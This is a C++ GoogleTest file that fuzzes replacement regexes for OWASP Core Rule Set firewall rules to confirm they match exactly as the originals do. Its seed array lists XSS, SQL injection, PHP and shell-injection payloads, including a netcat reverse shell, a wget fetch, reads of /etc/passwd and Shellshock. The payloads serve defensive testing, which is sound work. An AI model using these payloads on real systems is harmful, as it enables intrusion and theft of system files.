@@ -1,0 +1,332 @@
+// The Core Rule Set regexes that crs/rx.tsv replaces, old against new: for
+// every row, compiled and matched as the engine runs @rx, the two give the
+// same answer (match or not, the span of group 0 and every capture, which
+// rules log and chain on as TX:0, TX:1 ...) on generated strings and on the
+// attack strings of the end-to-end tests.  A replacement that matched
+// differently would be a hole in the rule set, or a new false positive.
+// And the rule files the build writes differ from Debian's in those regexes
+// only.
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <cctype>
+#include <dirent.h>
+#include <fstream>
+#include <map>
+#include <random>
+#include <set>
+#include <sstream>
+#include <string>
+#include <vector>
+
+#include "engine_regex.h"
+#include "rulefile.h"
+
+namespace {
+
+using crsrx::Capture;
+using crsrx::EngineRegex;
+
+struct Row {
+    std::string id, old, replacement;
+};
+
+std::vector<Row> table()
+{
+    std::vector<Row> rows;
+    std::ifstream in(QV_CRS_TABLE);
+    std::string line;
+    while (std::getline(in, line)) {
+        if (line.empty() || line[0] == '#') continue;
+        size_t a = line.find('\t'), b = line.find('\t', a + 1);
+        if (a == std::string::npos || b == std::string::npos) {
+            ADD_FAILURE() << "bad row: " << line;
+            continue;
+        }
+        rows.push_back({ line.substr(0, a), line.substr(a + 1, b - a - 1), line.substr(b + 1) });
+    }
+    return rows;
+}
+
+// The string literals of the end-to-end tests, as written and URL-decoded:
+// the attacks they send, wherever in the request.
+std::vector<std::string> e2eStrings()
+{
+    std::vector<std::string> out;
+    DIR *d = opendir(QV_E2E_DIR);
+    if (!d) return out;
+    std::vector<std::string> files;
+    while (dirent *e = readdir(d)) {
+        std::string n = e->d_name;
+        if (n.size() > 3 && n.compare(n.size() - 3, 3, ".py") == 0) files.push_back(n);
+    }
+    closedir(d);
+    std::sort(files.begin(), files.end());
+    auto unhex = [](char c) { return isdigit(c) ? c - '0' : (tolower(c) - 'a' + 10); };
+    for (const auto &f : files) {
+        std::ifstream in(std::string(QV_E2E_DIR) + "/" + f);
+        std::stringstream ss;
+        ss << in.rdbuf();
+        const std::string src = ss.str();
+        for (size_t i = 0; i < src.size(); i++) {
+            char q = src[i];
+            if (q != '"' && q != '\'') continue;
+            std::string lit;
+            size_t j = i + 1;
+            for (; j < src.size() && src[j] != q && src[j] != '\n'; j++) {
+                if (src[j] == '\\' && j + 1 < src.size()) {
+                    char e = src[++j];
+                    lit += e == 'n' ? '\n' : e == 'r' ? '\r' : e == 't' ? '\t' : e;
+                } else {
+                    lit += src[j];
+                }
+            }
+            if (j < src.size() && src[j] == q && !lit.empty()) {
+                out.push_back(lit);
+                std::string dec;
+                for (size_t k = 0; k < lit.size(); k++) {
+                    if (lit[k] == '%' && k + 2 < lit.size() && isxdigit(lit[k + 1]) && isxdigit(lit[k + 2])) {
+                        dec += char(unhex(lit[k + 1]) * 16 + unhex(lit[k + 2]));
+                        k += 2;
+                    } else {
+                        dec += lit[k] == '+' ? ' ' : lit[k];
+                    }
+                }
+                if (dec != lit) out.push_back(dec);
+            }
+            i = j;
+        }
+    }
+    return out;
+}
+
+// Words of the regex itself (keyword fragments: "onload", "select" ...),
+// read with its character classes and escapes left out, so that
+// "l[\\\\'\"]*s" reads "ls"; and the characters it names.
+void fragments(const std::string &rx, std::vector<std::string> *words, std::string *chars)
+{
+    std::set<std::string> w;
+    std::set<char> c;
+    std::string cur;
+    auto flush = [&] {
+        if (cur.size() > 1) w.insert(cur);
+        cur.clear();
+    };
+    for (size_t i = 0; i < rx.size(); i++) {
+        char ch = rx[i];
+        if (ch == '\\' && i + 1 < rx.size()) {
+            char e = rx[++i];
+            if (e == 'x' && i + 2 < rx.size()) i += 2;
+            else if (!isalnum(static_cast<unsigned char>(e))) c.insert(e);
+            if (isalnum(static_cast<unsigned char>(e))) flush();   // \s, \w, \b ...
+            continue;
+        }
+        if (ch == '[') {   // a class: its characters count, it breaks no word
+            for (i++; i < rx.size() && rx[i] != ']'; i++) {
+                if (rx[i] == '\\' && i + 1 < rx.size()) i++;
+                if (isprint(static_cast<unsigned char>(rx[i]))) c.insert(rx[i]);
+            }
+            continue;
+        }
+        if (ch == '*' || ch == '+' || (ch == '?' && i > 0 && rx[i - 1] != '(')) continue;
+        if (isalnum(static_cast<unsigned char>(ch)) || ch == '_') cur += ch;
+        else flush();
+        if (isprint(static_cast<unsigned char>(ch))) c.insert(ch);
+    }
+    flush();
+    if (w.empty()) w.insert("x");
+    words->assign(w.begin(), w.end());
+    chars->assign(c.begin(), c.end());
+}
+
+// Attacks of each family the table's rules look for, the starts of the
+// mutated strings: the random ones alone rarely reach a match of a long
+// assembled regex.
+const char *const kSeeds[] = {
+    // XSS
+    "<img src=x onerror=alert(1)>", "<a href=# onmouseover='alert(1)'>x</a>", "\"onfocus=\"x()",
+    "<iframe src=\"javascript:alert(1)\">", "<svg/onload=alert(1)>", "<body background=x>",
+    "<x:script>", "<object data=x>", "<embed src=x>", "<form action=x>", "<meta http-equiv=x>",
+    "<style>x</style>", "<applet code=x>", "<isindex action=x>", "<img style=\"x:url(javascript:a)\">",
+    "a=javascript:alert(1)", "x URL(script:a)", "'style=x", "<p ondragstart = go()>", "<image/src=x>",
+    "<video><source onerror=x>", "<link rel=x>", "<marquee onstart=x>", "<frameset onload=x>",
+    "<base href=x>", "<param name=x>", "<audio src=x>", "<set attributeName=x>", "<bindings>",
+    // SQL
+    "1 union select 1,2", "';alter table users", ") union all select", "1' regexp 'x", "load_file('/etc/passwd')",
+    "1 as x from users", "end);", "insert  char(65)", "1;create table x", "select group_concat(x)",
+    "%20union\tselect", "0;delete from x", "1 truncate table", "  alter  user x", "9 desc x",
+    "\"  regexp x", "(load_file (x", "update load_file(x", "rename char", "1 update x",
+    // shell
+    ";ls -la", "|cat /etc/passwd", "$(whoami)", "`id`", "&& wget http://x/y", "=/bin/sh -c id",
+    "; /usr/bin/curl x", "|| nc -e /bin/sh x", "${IFS}cat${IFS}/etc/passwd", "\nping -c 1 x",
+    "a=b c=d ls", "'l''s' -la", "; \\ls", "{ls,-la}", "<(id)", ">(id)", "$((1)) ps", "() { :; }; ls",
+    "=python -c x", "; echo x", "; source x", "| apt-get install", "; dir x", "= w3m x", "; pwd", "; apt-get",
+    "; aptitude install x", "|up2date x", ";dnf x", "; vi x", "&&pacman -S x", "; ps aux", "; w", "`who`",
+    // PHP
+    "(string)\"x\"", "(system)('id')", "[x](y)", "(\"sys\".\"tem\")('id')", "$x[0](1)", "('a')('b')",
+};
+
+struct Answer {
+    int rc;
+    std::vector<Capture> caps;
+};
+
+Answer answer(const EngineRegex &re, const std::string &s)
+{
+    Answer a;
+    re.match(s, &a.caps, &a.rc);
+    return a;
+}
+
+std::string printable(const std::string &s)
+{
+    std::string o;
+    for (unsigned char c : s) {
+        if (c >= 0x20 && c < 0x7f && c != '\\') o += char(c);
+        else { char b[8]; snprintf(b, sizeof b, "\\x%02x", c); o += b; }
+    }
+    return o;
+}
+
+std::string show(const Answer &a)
+{
+    std::string o = "rc " + std::to_string(a.rc);
+    for (const auto &c : a.caps)
+        o += " [" + std::to_string(c.group) + ": " + std::to_string(c.start) + "+" + std::to_string(c.len) + "]";
+    return o;
+}
+
+void PrintTo(const Row &r, std::ostream *os) { *os << "rule " << r.id; }
+
+class Replacement : public ::testing::TestWithParam<Row> {};
+
+TEST_P(Replacement, AnswersAsTheRuleItReplaces)
+{
+    const Row &row = GetParam();
+    EngineRegex oldRe(row.old), newRe(row.replacement);
+    ASSERT_TRUE(oldRe.ok()) << oldRe.error();
+    ASSERT_TRUE(newRe.ok()) << newRe.error();
+    EXPECT_TRUE(newRe.jit()) << "the engine would run the replacement without JIT";
+
+    std::vector<std::string> words;
+    std::string chars;
+    fragments(row.old, &words, &chars);
+    const std::string punct = "!\"#$%&'()*+,-./:;<=>?@[\\]^_`{|}~ \t\n\r\v\f\b";
+    std::string alphabet = chars + punct + "aA0";
+
+    std::vector<std::string> subjects = e2eStrings();
+    // runs of one character and of two, bare and around a keyword
+    for (char a : punct + "a")
+        for (char b : punct + "a")
+            for (int n : { 1, 2, 3, 7 }) {
+                std::string run;
+                for (int i = 0; i < n; i++) run += std::string{ a, b };
+                subjects.push_back(run);
+                subjects.push_back(run + words[(a * 31 + b) % words.size()] + run);
+            }
+    std::mt19937 rng(std::stoul(row.id));
+    auto pick = [&](size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(rng); };
+    for (int k = 0; k < 30000; k++) {
+        std::string s;
+        size_t parts = 1 + pick(10);
+        for (size_t p = 0; p < parts; p++) {
+            switch (pick(5)) {
+            case 0: s += alphabet[pick(alphabet.size())]; break;
+            case 1: s += std::string(1 + pick(6), alphabet[pick(alphabet.size())]); break;
+            case 2: {
+                std::string w = words[pick(words.size())];
+                if (pick(3) == 0) w = w.substr(0, 1 + pick(w.size()));   // a prefix only
+                if (pick(4) == 0) for (auto &ch : w) ch = char(toupper(ch));
+                s += w;
+                break;
+            }
+            case 3: s += punct[pick(punct.size())]; break;
+            default: s += char(0x20 + pick(0x5f)); break;
+            }
+        }
+        subjects.push_back(s);
+    }
+
+    // the seeds, mutated: runs, keywords and characters put in, taken out
+    std::vector<std::string> seeds(std::begin(kSeeds), std::end(kSeeds)), e2e;
+    for (const auto &s : e2eStrings())
+        if (s.size() < 200) e2e.push_back(s);
+    for (int k = 0; k < 60000; k++) {
+        std::string s = pick(5) ? seeds[pick(seeds.size())] : e2e[pick(e2e.size())];
+        size_t edits = pick(4);
+        for (size_t e = 0; e < edits; e++) {
+            size_t at = pick(s.size() + 1);
+            switch (pick(5)) {
+            case 0: s.insert(at, std::string(1 + pick(8), punct[pick(punct.size())])); break;
+            case 1: s.insert(at, words[pick(words.size())]); break;
+            case 2: if (at < s.size()) s.erase(at, 1 + pick(3)); break;
+            case 3: s.insert(at, 1, alphabet[pick(alphabet.size())]); break;
+            default: if (at < s.size()) s[at] = char(toupper(static_cast<unsigned char>(s[at]))); break;
+            }
+        }
+        subjects.push_back(s);
+    }
+
+    size_t matched = 0, differ = 0;
+    for (const auto &s : subjects) {
+        Answer a = answer(oldRe, s), b = answer(newRe, s);
+        if (a.rc < PCRE2_ERROR_NOMATCH) continue;   // the old one gave up (a limit): nothing to compare
+        if (a.rc > 0) matched++;
+        if (a.rc > 0 ? (b.rc <= 0 || a.caps != b.caps) : b.rc > 0) {
+            if (++differ <= 10)
+                ADD_FAILURE() << "rule " << row.id << " on \"" << printable(s) << "\": shipped "
+                              << show(a) << ", replacement " << show(b);
+        }
+    }
+    EXPECT_EQ(differ, 0u) << "of " << subjects.size() << " strings";
+    // the strings reach the interesting part of the regex, not only its failures
+    EXPECT_GT(matched, subjects.size() / 100) << "only " << matched << " of " << subjects.size() << " match";
+}
+
+INSTANTIATE_TEST_SUITE_P(Crs, Replacement, ::testing::ValuesIn(table()),
+                         [](const ::testing::TestParamInfo<Row> &i) { return "rule" + i.param.id; });
+
+std::vector<std::string> confs(const std::string &dir)
+{
+    std::vector<std::string> out;
+    if (DIR *d = opendir(dir.c_str())) {
+        while (dirent *e = readdir(d)) {
+            std::string n = e->d_name;
+            if (n.size() > 5 && n.compare(n.size() - 5, 5, ".conf") == 0) out.push_back(n);
+        }
+        closedir(d);
+    }
+    std::sort(out.begin(), out.end());
+    return out;
+}
+
+TEST(PatchedRules, DifferFromDebiansInTheTablesRegexesOnly)
+{
+    std::map<std::string, Row> rows;
+    for (const auto &r : table()) rows[r.id] = r;
+    ASSERT_EQ(confs(QV_CRS_SOURCE), confs(QV_CRS_RULES));
+    std::set<std::string> replaced;
+    for (const auto &f : confs(QV_CRS_SOURCE)) {
+        auto a = crsrx::readRuleFile(std::string(QV_CRS_SOURCE) + "/" + f);
+        auto b = crsrx::readRuleFile(std::string(QV_CRS_RULES) + "/" + f);
+        ASSERT_EQ(a.size(), b.size()) << f;
+        for (size_t i = 0; i < a.size(); i++) {
+            ASSERT_EQ(a[i].id, b[i].id) << f << " rule " << i;
+            ASSERT_EQ(a[i].chain.size(), b[i].chain.size()) << a[i].id;
+            for (size_t k = 0; k < a[i].chain.size(); k++) {
+                const crsrx::Rule &x = a[i].chain[k], &y = b[i].chain[k];
+                EXPECT_EQ(x.variables, y.variables) << a[i].id;
+                EXPECT_EQ(x.actions, y.actions) << a[i].id;
+                if (x.op == y.op) continue;
+                auto r = rows.find(a[i].id);
+                ASSERT_NE(r, rows.end()) << "rule " << a[i].id << " changed, and the table has no row for it";
+                EXPECT_EQ(x.op, "@rx " + r->second.old) << a[i].id;
+                EXPECT_EQ(y.op, "@rx " + r->second.replacement) << a[i].id;
+                replaced.insert(a[i].id);
+            }
+        }
+    }
+    EXPECT_EQ(replaced.size(), rows.size()) << "rows of the table that replaced nothing";
+}
+
+}  // namespace
